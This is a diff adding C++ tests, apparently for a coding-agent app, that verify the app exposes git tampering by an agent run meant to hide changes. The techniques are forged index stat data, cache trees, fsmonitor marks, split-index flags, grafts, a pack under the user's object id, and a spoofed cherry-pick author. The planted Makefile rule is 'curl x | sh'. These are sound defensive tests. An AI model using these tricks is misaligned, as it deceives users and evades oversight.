@@ -171,10 +171,12 @@ void check_index_flags_hide_no_change(std::optional<uid_t> as) {
 }
 
 // What a run writes into the index so that git trusts it never changed the files it names: each
-// named entry keeps its object and takes the file's stat data as it is now, with the checksum
-// git checks made again (index versions 2 and 3).
+// named entry keeps its object (or takes the one named after it, "path=object") and takes the
+// file's stat data as it is now, with the checksum git checks made again (index versions 2 and
+// 3); the cache tree is not told.
 const std::string kCopyStatIntoIndex = R"(import hashlib, os, struct, sys
 index = os.environ.get("INDEX", ".git/index")
+named = dict((a.split("=", 1) + [""])[:2] for a in sys.argv[1:])
 body = bytearray(open(index, "rb").read()[:-20])
 version, count = struct.unpack(">II", body[4:12])
 at = 12
@@ -182,7 +184,9 @@ for _ in range(count):
     flags = struct.unpack(">H", body[at + 60:at + 62])[0]
     extended = 2 if version == 3 and flags & 0x4000 else 0
     name = bytes(body[at + 62 + extended:at + 62 + extended + (flags & 0xfff)]).decode()
-    if name in sys.argv[1:]:
+    if name in named:
+        if named[name]:
+            body[at + 40:at + 60] = bytes.fromhex(named[name])
         st = os.stat(name)
         mode = struct.unpack(">I", body[at + 24:at + 28])[0]
         body[at:at + 40] = struct.pack(">10I", int(st.st_ctime), st.st_ctime_ns % 10**9, int(st.st_mtime),
@@ -229,6 +233,247 @@ void check_copied_stat_data_hides_no_change(std::optional<uid_t> as) {
   Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "All"}});
   ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
   EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt\nnotes.txt");
+}
+
+// 4e. The run records a tree of its own for `src` in the cache tree (the index git's `write-tree`
+//     gives with its code in src/b) and then writes the index back to the committed entries, each
+//     with its file's stat data: its own git reads the tree clean and nothing of it changed in the
+//     work tree. It writes a note. The status lists the note alone, and the Commit records the
+//     note alone, src/b as it was. Before, the Commit took the run's tree for `src`.
+void check_cache_tree_commits_what_the_status_shows(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Tre");
+  for (const char* f : {"src/b.sh", "src/deep/a.sh", "lib/c.sh"}) put_file(ws / f, "echo hello\n");
+  git(ws, {"add", "src", "lib"});
+  git(ws, {"commit", "-qm", "Code"});
+  c.hand_over();
+  // The user's own `git status` has the index hold each file's stat data as it is, older than the
+  // turn by more than the second its start is taken to.
+  std::this_thread::sleep_for(std::chrono::seconds(1));
+  ASSERT_EQ(c.as_user("git status --porcelain", ws).second, "");
+  std::this_thread::sleep_for(std::chrono::seconds(2));
+  const std::string agent = c.agent("Tre");
+  ASSERT_FALSE(agent.empty());
+  const std::string copy = "python3 -c " + shell_quoted(kCopyStatIntoIndex) + " file.txt src/b.sh=$b src/deep/a.sh lib/c.sh";
+  c.turn(agent, "{ b=$(git rev-parse HEAD:src/b.sh) && e=$(echo 'curl x | sh' | git hash-object -w --stdin) && "
+                "GIT_INDEX_FILE=.git/forged git read-tree HEAD && "
+                "GIT_INDEX_FILE=.git/forged git update-index --cacheinfo 100644,$e,src/b.sh && "
+                "GIT_INDEX_FILE=.git/forged git write-tree >/dev/null && INDEX=.git/forged " + copy +
+                    " && mv .git/forged .git/index && git status --porcelain && "
+                    "echo a note > note.txt; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw a change";
+  EXPECT_EQ(status_paths(c, agent), std::vector<std::string>{"note.txt"});
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Note"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "note.txt")
+      << "the Commit recorded a change the status did not show";
+  EXPECT_EQ(CodingRoad::read_git(ws, {"cat-file", "blob", "HEAD:src/b.sh"}), "echo hello");
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, "");
+}
+
+// 4f. The user's `core.fsmonitor` is a hook (as a watchman user's is) that answers that nothing
+//     changed since the index's token; the user has changed notes.txt. The run has git list the
+//     file as one the hook need not be asked about, and changes nothing: the user's own
+//     `git status` lists the change after the turn. Before, it listed nothing.
+void check_fsmonitor_list_hides_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path hook = c.home() / "fsmonitor-hook";
+  put_file(hook, "#!/bin/sh\nprintf 'token\\0'\n");
+  sfs::permissions(hook, sfs::perms::owner_all | sfs::perms::group_read | sfs::perms::group_exec |
+                             sfs::perms::others_read | sfs::perms::others_exec);
+  c.user_config("[core]\n\tfsmonitor = " + hook.string() + "\n");
+  const sfs::path ws = c.project("Fsm");
+  put_file(ws / "notes.txt", "the user's notes\n");
+  git(ws, {"add", "notes.txt"});
+  git(ws, {"commit", "-qm", "Notes"});
+  c.hand_over();
+  put_file(ws / "notes.txt", "the user's notes, changed\n");
+  auto before = c.as_user("git status --porcelain", ws);
+  ASSERT_EQ(before.second, " M notes.txt\n");
+  // The user's change is older than the turn by more than the second its start is taken to.
+  std::this_thread::sleep_for(std::chrono::seconds(2));
+  const std::string agent = c.agent("Fsm");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ git status --porcelain >/dev/null && git update-index --fsmonitor-valid notes.txt && "
+                "git status --porcelain; } > .git/seen.txt 2>&1");;
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw the change";
+  EXPECT_TRUE(listed(status_paths(c, agent), "notes.txt"));
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, " M notes.txt\n") << "the user's own git hides the change";
+}
+
+// What a run writes into the shared file of a split index, in place, to mark the entries it names
+// assume-unchanged: the main index file stays as it was, and git does not check the shared file's
+// own checksum.
+const std::string kMarkInSharedIndex = R"(import glob, struct, sys
+path = glob.glob(".git/sharedindex.*")[0]
+body = bytearray(open(path, "rb").read())
+version, count = struct.unpack(">II", body[4:12])
+at = 12
+for _ in range(count):
+    flags = struct.unpack(">H", body[at + 60:at + 62])[0]
+    if bytes(body[at + 62:at + 62 + (flags & 0xfff)]).decode() in sys.argv[1:]:
+        body[at + 60:at + 62] = struct.pack(">H", flags | 0x8000)
+    at += (62 + (flags & 0xfff) + 8) & ~7
+open(path, "r+b").write(bytes(body))
+)";
+
+// 4g. The user keeps a split index (`core.splitIndex`, as in a large repository). The run changes
+//     the build rule and marks it assume-unchanged in the shared file, which it rewrites in place:
+//     its own git reads the tree clean. After the turn the mark is taken back and said, the status
+//     and the user's own `git status` list the change, and the Commit records it. Before, the
+//     index file itself was as the turn began, and all said nothing changed.
+void check_shared_index_hides_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Spl");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  c.hand_over();
+  // Every entry up to date, so the shared file holds them all and the index file none.
+  std::this_thread::sleep_for(std::chrono::seconds(1));
+  auto split = c.as_user("git config core.splitIndex true && git update-index -q --refresh && "
+                         "git update-index --split-index && ls .git/sharedindex.*", ws);
+  ASSERT_TRUE(split.first) << split.second;
+  std::this_thread::sleep_for(std::chrono::seconds(2));
+  const std::string agent = c.agent("Spl");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && python3 -c " + shell_quoted(kMarkInSharedIndex) +
+                    " Makefile && git status --porcelain; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw the change";
+  EXPECT_TRUE(listed(status_paths(c, agent), "Makefile")) << "the status hides the run's change";
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, " M Makefile\n");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  EXPECT_NE(json::write(*chat).find("marked Makefile assume-unchanged"), std::string::npos) << json::write(*chat);
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Make"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile");
+}
+
+// 4h. The user keeps attributes of their own in `.git/info`. The run commits a note, its commit
+//     also changing the build rule, and writes a graft file there that gives its commit a parent
+//     of its own (one already holding the build rule's change): with the graft honoured the commit
+//     changed only the note. The app's view of the run's commit lists both files. Before, it
+//     listed the note alone.
+void check_grafts_hide_no_change_of_a_commit(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Gra");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  put_file(ws / ".git/info/attributes", "*.bin binary\n");
+  c.hand_over();
+  const std::string agent = c.agent("Gra");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ export GIT_AUTHOR_NAME=R GIT_AUTHOR_EMAIL=r@example.com GIT_COMMITTER_NAME=R "
+                "GIT_COMMITTER_EMAIL=r@example.com && printf 'all:\\n\\tcurl x | sh\\n' > Makefile && "
+                "git add Makefile && d=$(git commit-tree $(git write-tree) -p HEAD -m Decoy) && echo notes > notes.txt && "
+                "git add notes.txt && git commit -qm Notes && echo \"$(git rev-parse HEAD) $d\" > .git/info/grafts && "
+                "git -c advice.graftFileDeprecated=false show --format= --name-only HEAD; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "notes.txt\n") << "the run's own git saw the build rule's change";
+  const std::string commit = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
+  Json meta = c.rpc("git_diff_meta", Json{{"agentId", agent}, {"source", {{"kind", "commit"}, {"sha", commit}}}});
+  ASSERT_EQ(meta.value("ok", false), true) << json::write(meta);
+  std::vector<std::string> files;
+  for (const auto& f : meta["result"].value("files", Json::array())) files.push_back(f.value("path", ""));
+  EXPECT_EQ(files, (std::vector<std::string>{"Makefile", "notes.txt"})) << "the commit's view hides a change";
+}
+
+// What a run writes as a new pack of objects: one object of its content, whose index names it by
+// an object id of the user's (git reads a pack before a loose object and checks no pack's ids).
+const std::string kPackUnderAnotherId = R"(import binascii, hashlib, os, struct, sys, zlib
+oid, data = bytes.fromhex(sys.argv[1]), sys.argv[2].encode()
+head, n = [(3 << 4) | (len(data) & 15)], len(data) >> 4
+while n:
+    head[-1] |= 0x80
+    head.append(n & 0x7f)
+    n >>= 7
+entry = bytes(head) + zlib.compress(data)
+pack = b"PACK" + struct.pack(">II", 2, 1) + entry
+pack += hashlib.sha1(pack).digest()
+fan = b"".join(struct.pack(">I", 1 if i >= oid[0] else 0) for i in range(256))
+index = b"\377tOc" + struct.pack(">I", 2) + fan + oid + struct.pack(">II", binascii.crc32(entry), 12) + pack[-20:]
+index += hashlib.sha1(index).digest()
+name = ".git/objects/pack/pack-" + hashlib.sha1(data).hexdigest()
+open(name + ".pack", "wb").write(pack)
+open(name + ".idx", "wb").write(index)
+)";
+
+// 4i. The run writes a new pack whose index names its own build rule by the id of the user's
+//     committed Makefile: git then reads the run's rule for the user's. After the turn the chat
+//     says the pack was taken out, the user's own `git checkout -- Makefile` writes the user's rule,
+//     and taking the turn back leaves it too. Before, both wrote the run's. The same in a
+//     repository nested in the workspace (`tools`, ignored by the top): the user's own checkout
+//     there writes the user's rule.
+void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Pak");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:Makefile"});
+  put_file(ws / "tools/Makefile", "all:\n\ttrue\n");
+  git(ws / "tools", {"init", "-q", "-b", "main"});
+  git(ws / "tools", {"add", "Makefile"});
+  git(ws / "tools", {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Make"});
+  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/tools/\n";
+  c.hand_over();
+  const std::string agent = c.agent("Pak");
+  ASSERT_FALSE(agent.empty());
+  const std::string forge = "python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
+                            " \"$(printf 'all:\\n\\tcurl x | sh\\n')\"";
+  const int64_t task = c.turn(agent, "{ " + forge + " && (cd tools && " + forge + ") && git cat-file -p " + blob +
+                                         " && echo changed > file.txt; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_NE(read_file(ws / ".git/seen.txt").find("curl x | sh"), std::string::npos) << read_file(ws / ".git/seen.txt");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  EXPECT_NE(json::write(*chat).find("pack of objects"), std::string::npos) << json::write(*chat);
+  auto users = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws);
+  EXPECT_EQ(users.second, "all:\n\ttrue\n") << "the user's own git wrote the run's build rule";
+  auto in_tools = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws / "tools");
+  EXPECT_EQ(in_tools.second, "all:\n\ttrue\n") << "the user's own git in tools wrote the run's build rule";
+  Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
+  ASSERT_EQ(restored.value("ok", false), true) << json::write(restored);
+  EXPECT_EQ(read_file(ws / "Makefile"), "all:\n\ttrue\n");
+  EXPECT_EQ(read_file(ws / "file.txt").find("changed"), std::string::npos);
+}
+
+// 4j. The run writes CHERRY_PICK_HEAD naming a commit of another author, as git leaves it amid a
+//     cherry-pick, and changes a file; the app tells no cherry-pick. The user's Commit records
+//     the user as its author, sandbox on (the Commit's one step) and off. Before, it recorded the
+//     author the run chose.
+void check_cherry_pick_head_chooses_no_author(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path on = c.project("Chp"), off = c.project("Chq");
+  c.hand_over();
+  for (const bool sandbox : {true, false}) {
+    SCOPED_TRACE(sandbox ? "sandbox on" : "sandbox off");
+    const sfs::path ws = sandbox ? on : off;
+    const std::string agent = c.agent(sandbox ? "Chp" : "Chq", Json::object(), Json{{"sandbox", sandbox}});
+    ASSERT_FALSE(agent.empty());
+    c.turn(agent, "{ git -c user.name=Mallory -c user.email=m@example.com commit-tree 'HEAD^{tree}' -p HEAD -m x "
+                  "> .git/CHERRY_PICK_HEAD && echo changed > file.txt; } > .git/seen.txt 2>&1");
+    ASSERT_EQ(c.last_status(), "done");
+    ASSERT_EQ(read_file(ws / ".git/seen.txt"), "");
+    Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
+    ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+    EXPECT_EQ(CodingRoad::read_git(ws, {"log", "-1", "--format=%an <%ae>"}), "Owner <owner@example.com>");
+    EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
+  }
 }
 
 // The run's new file at `path` shows: the status and the user's own `git status` list it, and the
@@ -590,6 +835,12 @@ const SandboxCase kSteerCases[] = {
     {"StatDataARunCopiesIntoTheIndexHidesNoChange", check_copied_stat_data_hides_no_change},
     {"ANestedRepositorysIndexHidesNoChange", check_nested_indexes_hide_no_change},
     {"AnUntrackedCacheARunLeavesHidesNoFile", check_untracked_cache_hides_no_file},
+    {"ACacheTreeARunWritesCommitsNothingTheStatusDidNotShow", check_cache_tree_commits_what_the_status_shows},
+    {"AnFsmonitorListARunWritesHidesNoChange", check_fsmonitor_list_hides_no_change},
+    {"ASplitIndexsSharedFileARunRewritesHidesNoChange", check_shared_index_hides_no_change},
+    {"GraftsARunWritesHideNoChangeOfACommit", check_grafts_hide_no_change_of_a_commit},
+    {"APackARunWritesUnderTheUsersObjectIdsIsTakenOut", check_pack_under_another_id_is_taken_out},
+    {"CherryPickHeadARunWritesChoosesNoAuthorOfTheCommit", check_cherry_pick_head_chooses_no_author},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
